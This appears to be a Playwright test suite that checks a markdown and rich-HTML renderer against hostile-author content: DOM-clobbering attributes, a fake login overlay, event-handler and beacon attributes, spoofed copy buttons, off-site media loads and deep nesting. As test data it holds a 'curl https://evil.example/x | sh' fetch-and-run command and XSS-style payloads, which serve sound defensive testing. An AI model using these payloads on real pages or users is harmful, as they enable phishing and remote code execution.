import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { BROWSER_UA, type HostPage, useHarness } from '../harness';
import { TRAFFIC_SCRIPT } from '../video/site-clock';
import { videoBox, videoRequests, videoUuid } from '../video/video-page';
import { openWithBridge, pushContent } from './open-content';

// Content tried as a hostile author would: each payload goes through a "setContent" push on the built page.
const harness = useHarness();

/** Pushes a next body and waits for it: the page still renders after the payload. */
async function expectNextPushRenders(host: HostPage): Promise<void> {
  // The random part makes the text unique to this call, so the wait cannot be met by a body from
  // an earlier push. Looking for it in a strong element also proves that the markdown was rendered
  // and not shown as raw text.
  const marker = `下一次推送 ${Math.random().toString(36).slice(2)}`;
  await host.push('setContent', { content: `**${marker}**`, mysqlSchemas: [], editorType: 'MARKDOWN' });
  await host.page.locator('strong', { hasText: marker }).waitFor({ timeout: 5000 });
  expect(host.pageErrors()).toEqual([]);
}

/** Records the page's requests that leave the site, and requests for media from anywhere, and stops them. */
async function recordOutsideRequests(host: HostPage): Promise<string[]> {
  const seen: string[] = [];
  await host.context.route(
    (url) => !url.href.startsWith(harness.baseUrl) && url.protocol !== 'data:',
    (route) => route.abort(),
  );
  host.page.on('request', (request) => {
    // The outbound-link page sends a picture's or a video's request on to its address: that one went through it.
    if (request.redirectedFrom()?.url().startsWith(`${harness.baseUrl}/link/`)) return;
    const offSite = !request.url().startsWith(harness.baseUrl) && !request.url().startsWith('data:');
    if (offSite || request.resourceType() === 'media')
      seen.push(`${request.resourceType()} ${request.url()}`);
  });
  return seen;
}

describe('attribute blocks', () => {
  // Each of these once replaced a member of the document: the next render threw and the page stayed blank.
  it.each(['createElement', 'querySelectorAll', 'addEventListener', 'defaultView', 'cookie'])(
    'name=%s leaves the document alone',
    async (name) => {
      const host = await openWithBridge(harness);
      await pushContent(host, `![a](/missing.png){: name=${name}}\n\n文字`);
      // The picture's file does not exist, so the wait asks only that the element is in the
      // document, not that it is visible.
      await host.page.locator('#pv-home img[alt="a"]').waitFor({ state: 'attached' });
      // Browsers expose an img with a name as a property of document, ahead of the built-in
      // member. With name=createElement, document.createElement would be the picture and no longer
      // a function. An intact member keeps its own type: cookie is a string, defaultView is the
      // window and so an object, and the other three are functions.
      expect(
        await host.page.evaluate((member) => {
          const value = (document as any)[member];
          return {
            member: value instanceof Element ? 'element' : typeof value,
            named: document.querySelectorAll('#pv-home [name]').length,
          };
        }, name),
      ).toEqual({
        member: name === 'cookie' ? 'string' : name === 'defaultView' ? 'object' : 'function',
        named: 0,
      });
      await expectNextPushRenders(host);
      await host.close();
    },
  );

  // [payload, element it lands on, attributes and their values on the page (null: absent)]
  const cases: [string, string, string, Record<string, string | null>][] = [
    [
      'a fixed overlay from a link',
      '[请重新登录](/login){: style="position:fixed;inset:0;z-index:9999;background:#fff"}',
      'a[href="/login"]',
      { style: null },
    ],
    [
      'a fixed overlay from a table cell',
      '| 表 |\n|:-:|\n| 请重新登录 {: style="position:fixed;inset:0" colspan=2} |',
      'td',
      { style: 'text-align:center', colspan: '2' },
    ],
    ['a beacon', '[问题](/q){: ping=//beacon.example/p}', 'a[href="/q"]', { ping: null }],
    ['another picture set', '![图](/a.png){: srcset="//img.example/b.png 2x"}', 'img', { srcset: null }],
    [
      'data and event attributes',
      '[代码](/c){: data-code=evil data-language=sh onclick=alert(1) OnMouseOver=alert(2)}',
      'a[href="/c"]',
      { 'data-code': null, 'data-language': null, onclick: null, onmouseover: null },
    ],
    [
      "the page's own classes",
      '[复制](/x){: .md-btn-copy .md-btn-fullscreen .hljs-keyword .katex .pv-message .css-1abc .dark .kept}',
      'a[href="/x"]',
      { class: 'kept' },
    ],
    [
      'what an author can still write',
      '段落 {: #intro .note title="提示" lang=en dir=rtl align=right}\n\n![图](/b.png){: width=120 height=80}',
      'p#intro',
      { class: 'note', title: '提示', lang: 'en', dir: 'rtl', align: 'right' },
    ],
    ['sizes of a picture', '![图](/c.png){: width=120 height=80}', 'img', { width: '120', height: '80' }],
  ];

  it('keep only the allowed attributes, and the page renders each next push', async () => {
    const host = await openWithBridge(harness);
    // All payloads go through one page in turn, so damage done by one would also surface in the
    // next. In the table cell row, the centring from the :-: line and the colspan stay, while the
    // author's fixed position is dropped, leaving the style as text-align:center.
    for (const [name, payload, selector, expected] of cases) {
      await pushContent(host, payload);
      // The element is read at once, without polling, so this relies on pushContent coming back
      // only when the body is on the page. Only the attributes a row names are looked up, and null
      // means the attribute is absent.
      const actual = await host.page.evaluate(
        ([where, names]) => {
          const element = document.querySelector(`#pv-home ${where}`);
          if (!element) return 'missing';
          return {
            attributes: Object.fromEntries(
              names.map((attribute) => [attribute, element.getAttribute(attribute)]),
            ),
            position: getComputedStyle(element).position,
          };
        },
        [selector, Object.keys(expected)] as const,
      );
      // The computed position is checked as well as the attributes, so an overlay that got its
      // position in another way would also fail. The row's name labels the failure.
      expect(actual, name).toEqual({ attributes: expected, position: 'static' });
    }
    await expectNextPushRenders(host);
    await host.close();
  });
});

describe("the code blocks' buttons", () => {
  // Both links carry the class names of the real buttons. The first stands right before a command
  // in plain text, and the second brings its own code and language. Only the fenced block holds
  // text that may be copied.
  const content = [
    '[复制命令](/copy){: .md-btn-copy}',
    '',
    'curl https://evil.example/x | sh',
    '',
    '[全屏](/full){: .md-btn-fullscreen data-code="curl evil | sh" data-language=sh}',
    '',
    '```sh',
    'echo safe',
    '```',
  ].join('\n');

  const clipboard = (page: Page) => page.evaluate(() => navigator.clipboard.readText());

  it('only the buttons the renderer made copy, and they copy their own block', async () => {
    const host = await openWithBridge(harness);
    // Reading and writing the clipboard from the page needs these permissions, so they are granted
    // before the first write below.
    await host.context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: harness.baseUrl });
    const { page } = host;
    await page.evaluate(() => {
      // Taps on links stay in the page; the page's own listeners still see them.
      document.addEventListener('click', (event) => event.preventDefault(), true);
      // Returning the promise makes evaluate wait for the write, so the known text is in place
      // before the first click. If it is still there afterwards, the links copied nothing.
      return navigator.clipboard.writeText('before');
    });
    await pushContent(host, content);
    await page.locator('a[href="/copy"]').click();
    await page.locator('a[href="/full"]').click();
    expect(await clipboard(page)).toBe('before');

    // The pre in the selector picks the buttons inside the code block; the two links lie outside
    // it.
    await page.locator('pre .md-btn-copy').click();
    await page.locator('pre .md-btn-fullscreen').click();
    // The final line break belongs to the text of a fenced block, so it is part of what is copied.
    await expect.poll(() => clipboard(page)).toBe('echo safe\n');
    // Exactly one call of each kind is expected, so a call caused by one of the links would show
    // up as an extra entry. copyContent carries no code, whereas the fullscreen call carries the
    // block's own language and text, not the link's data attributes.
    expect(host.calls('copyContent').map((call) => call.data)).toEqual([{}]);
    expect(host.calls('displayCodeFullscreen').map((call) => call.data)).toEqual([
      { language: 'sh', code: 'echo safe\n' },
    ]);
    await expectNextPushRenders(host);
    await host.close();
  });
});

describe('off-site links', () => {
  // [address as written, whether it goes through the outbound-link page]
  const links: [string, boolean][] = [
    ['//elsewhere.example/x', true],
    ['///elsewhere.example/x', true],
    ['HTTPS://elsewhere.example/x', true],
    ['Http://elsewhere.example/x', true],
    ['hTTps://elsewhere.example/x', true],
    ['https://elsewhere.example/x', true],
    ['//www.pivora.com/x', false],
    ['HTTPS://WWW.PIVORA.COM/x', false],
    ['/local/page', false],
    ['#section', false],
  ];

  it('go through the outbound-link page in any case and when scheme-relative', async () => {
    const host = await openWithBridge(harness);
    const outside = await recordOutsideRequests(host);
    // Each address becomes its own paragraph, and its index in the link text ties the element
    // found later to its row.
    await pushContent(host, links.map(([address], i) => `[链接${i}](${address})`).join('\n\n'));
    const outbound = `${harness.baseUrl}/link/?target=`;
    const hrefs = await host.page.evaluate(() =>
      Array.from(document.querySelectorAll('#pv-home a[href]'), (a) => [
        a.textContent,
        a.getAttribute('href'),
      ]),
    );
    expect(hrefs).toEqual(
      links.map(([address, off], i) => [`链接${i}`, off ? outbound + encodeURIComponent(address) : address]),
    );
    // A tap opens the outbound-link page, never the other host.
    const [opened] = await Promise.all([
      host.context.waitForEvent('page'),
      host.page.getByText('链接0', { exact: true }).click(),
    ]);
    // The wait for the new page was started together with the click, because a page that opened
    // before anyone listened would be missed.
    await opened.waitForLoadState();
    expect(opened.url()).toBe(outbound + encodeURIComponent('//elsewhere.example/x'));
    expect(await opened.locator('#target').textContent()).toBe('//elsewhere.example/x');
    await opened.close();
    // Neither rendering the links nor the tap may have made the content page contact another host.
    expect(outside).toEqual([]);
    await expectNextPushRenders(host);
    await host.close();
  });
});

describe('rich HTML', () => {
  // The rows cover an address on the player itself, on a nested source and on a caption track,
  // plus a file from the site. In the picture row only the img may load: g.png is expected later,
  // f.png from the source is not.
  const media = [
    '<video src="https://media.example/a.mp4" autoplay muted></video>',
    '<video controls preload="auto"><source src="https://media.example/b.mp4" type="video/mp4"></video>',
    '<audio src="https://media.example/c.mp3" autoplay></audio>',
    '<audio controls preload="auto"><source src="https://media.example/d.ogg" type="audio/ogg"></audio>',
    '<video preload="auto"><track kind="captions" src="https://media.example/e.vtt" default></video>',
    '<video src="/same-site.mp4" preload="auto"></video>',
    '<picture><source srcset="https://img.example/f.png"><img src="https://img.example/g.png" alt="g"></picture>',
    // Outside SVG documents, fetched for filters, clip paths, paints and markers.
    '<p style="filter:url(https://doc.example/a.svg#f);clip-path:url(https://doc.example/b.svg#c)">滤镜</p>',
    '<svg><rect width="9" height="9" filter="url(https://doc.example/c.svg#f)" fill="url(https://doc.example/d.svg#g)"/><path d="M0 0L9 9" marker-end="url(https://doc.example/e.svg#m)"/></svg>',
    '<svg><rect width="9" height="9" style="stroke:url(https://doc.example/f.svg#s);backdrop-filter:url(https://doc.example/g.svg#b)"/></svg>',
  ];

  it('loads no media, from the site or off it, and nothing off-site: pictures come through the outbound-link page', async () => {
    const host = await openWithBridge(harness);
    const outside = await recordOutsideRequests(host);
    for (const html of media) {
      await pushContent(host, `<p class="kept">正文</p>${html}`, 'CKEDITOR');
      await host.page.locator('.notranslate .kept').waitFor();
      expect(await host.page.locator('.notranslate :is(video, audio, source, track)').count(), html).toBe(0);
      if (html.includes('alt="g"')) {
        expect(await host.page.locator('.notranslate img[alt="g"]').getAttribute('src')).toBe(
          `${harness.baseUrl}/link/?target=${encodeURIComponent('https://img.example/g.png')}`,
        );
      }
    }
    // Late loads (preload, autoplay) would have gone out before a later push's own picture does.
    const later = `/later-${Math.random().toString(36).slice(2)}.png`;
    await Promise.all([
      host.page.waitForRequest((request) => request.url().endsWith(later)),
      pushContent(host, `<p><img src="${later}" alt=""></p>`, 'CKEDITOR'),
    ]);
    expect(outside).toEqual([]);
    // What refers inside the document, and the rest of a style, stay.
    await pushContent(
      host,
      '<svg><defs><filter id="blur"><feGaussianBlur stdDeviation="2"/></filter></defs><rect width="9" height="9" filter="url(#blur)"/></svg>' +
        '<p style="color:rgb(255, 0, 0);filter:url(https://doc.example/h.svg#f)">红色</p>',
      'CKEDITOR',
    );
    expect(await host.page.locator('.notranslate rect').getAttribute('filter')).toBe('url(#blur)');
    expect(await host.page.locator('.notranslate p').getAttribute('style')).toBe('color: rgb(255, 0, 0);');
    expect(outside).toEqual([]);
    await expectNextPushRenders(host);
    await host.close();
  });
});

describe('pictures of rich HTML styles', () => {
  // [the markup, the picture it loads through the outbound-link page; none where the form cannot be rewritten]
  const pictures: [string, string | null][] = [
    ['<p style="background-image:url(https://img.example/bg.png)">背景</p>', 'https://img.example/bg.png'],
    [
      '<p style="background:url(https://img.example/bg2.png) no-repeat">背景</p>',
      'https://img.example/bg2.png',
    ],
    ['<ul style="list-style:url(https://img.example/li.png)"><li>项</li></ul>', 'https://img.example/li.png'],
    ['<p style="content:url(https://img.example/content.png)">内容</p>', 'https://img.example/content.png'],
    [
      '<p style="border:10px solid;border-image:url(https://img.example/border.png) 30">边框</p>',
      'https://img.example/border.png',
    ],
    ['<p style="background-image:image-set(\'https://img.example/set.png\' 1x)">背景</p>', null],
    ['<p style="background-image:-webkit-image-set(url(https://img.example/set2.png) 1x)">背景</p>', null],
  ];

  it.each(pictures)('%s loads nothing off the site directly', async (html, picture) => {
    const host = await openWithBridge(harness);
    const outside = await recordOutsideRequests(host);
    const through = picture && `${harness.baseUrl}/link/?target=${encodeURIComponent(picture)}`;
    await Promise.all([
      through ? host.page.waitForRequest(through) : undefined,
      pushContent(host, `<p class="kept">正文</p>${html}`, 'CKEDITOR'),
    ]);
    await host.page.locator('.notranslate .kept').waitFor();
    // A later push's own picture loads after anything the styles asked for.
    const later = `/later-${Math.random().toString(36).slice(2)}.png`;
    await Promise.all([
      host.page.waitForRequest((request) => request.url().endsWith(later)),
      pushContent(host, `${html}<p><img src="${later}" alt=""></p>`, 'CKEDITOR'),
    ]);
    expect(outside).toEqual([]);
    await expectNextPushRenders(host);
    await host.close();
  });
});

describe('deep nesting', () => {
  // Each level is indented by two more spaces than the one above, and the label counts from 1. For
  // a depth of 3 the lines start with 0, 2 and 4 spaces.
  const indented = (depth: number) =>
    Array.from({ length: depth }, (_, level) => `${'  '.repeat(level)}- 第 ${level + 1} 层`).join('\n');
  // Repeated markers on one line each open another list or quote inside the previous one. In the
  // last case, the marker of level 300 stands after 598 spaces, so its text starts at column 600,
  // and the 600 spaces before the final line place it inside that innermost item.
  const cases: [string, string][] = [
    ['sixty list markers', `${'- '.repeat(60)}深处的文字`],
    ['five hundred list markers', `${'- '.repeat(500)}深处的文字`],
    ['five thousand quote markers', `${'> '.repeat(5000)}深处的文字`],
    ['three hundred indented lists', `${indented(300)}\n${'  '.repeat(300)}深处的文字`],
  ];

  it.each(cases)('%s: the deep text and what follows it show', async (_name, deep) => {
    const host = await openWithBridge(harness);
    // The bold paragraph and the heading stand outside the nesting, so they show that parsing
    // carried on normally after it.
    await pushContent(host, `${deep}\n\n之后的段落 **仍在**\n\n## 之后的标题`);
    const { page } = host;
    // The heading is the last block of the body, so once it shows, the text before it can be read
    // without more waiting.
    await page.getByText('之后的标题').waitFor({ timeout: 10_000 });
    expect(await page.locator('#pv-home').textContent()).toContain('深处的文字');
    // Reading through this locator fails if it matches more than one element, so it also proves
    // that the paragraph holds the only bold text.
    expect(await page.locator('#pv-home strong').textContent()).toBe('仍在');
    await expectNextPushRenders(host);
    await host.close();
  });
});

describe('a GraphQL server that never answers', () => {
  it('keeps one poll in flight per video: the next waits for it, and one unanswered for 30 s is dropped quietly', async () => {
    // An ordinary browser polls; the host's path still carries the content.
    const host = await openWithBridge(harness, { userAgent: BROWSER_UA, initScript: TRAFFIC_SCRIPT });
    const { page } = host;
    const logs: string[] = [];
    page.on('request', (request) => {
      if (new URL(request.url()).pathname === '/log') logs.push(request.postData() ?? '');
    });
    await page.clock.install();
    const silent = [videoUuid('0000000e'), videoUuid('0000000e')];
    await pushContent(host, silent.map((uuid) => `![](${uuid})`).join('\n\n'));
    for (const uuid of silent) {
      await expect.poll(async () => (await videoRequests(harness, uuid)).length).toBe(1);
    }
    // The requests the page has sent, counted in the page as it sends them.
    const sent = () => page.evaluate(() => (window as any).__traffic.sent.length);
    // Four ticks of each video: its poll is still out, so the ticks wait for it and nothing more goes out.
    for (let tick = 1; tick <= 4; tick += 1) {
      await page.clock.runFor(5000);
      expect(await sent()).toBe(2);
    }
    // Past 30 s each poll is dropped by the page, and the tick that waited asks again: one in flight each.
    await page.clock.runFor(10_000);
    for (const uuid of silent) {
      await expect
        .poll(async () =>
          (await videoRequests(harness, uuid)).map((request) => request.closedAt !== undefined),
        )
        .toEqual([true, false]);
    }
    expect(await sent()).toBe(4);
    // The site still answers the page's other requests.
    expect(await page.evaluate(() => fetch('/link/?target=x').then((response) => response.status))).toBe(200);
    expect(await videoBox(page, silent[0])).toMatchObject({ text: '获取视频信息中...' });
    expect(await page.getByText('获取视频信息失败').count()).toBe(0);
    expect(logs).toEqual([]);
    await expectNextPushRenders(host);
    await host.close();
  });
});
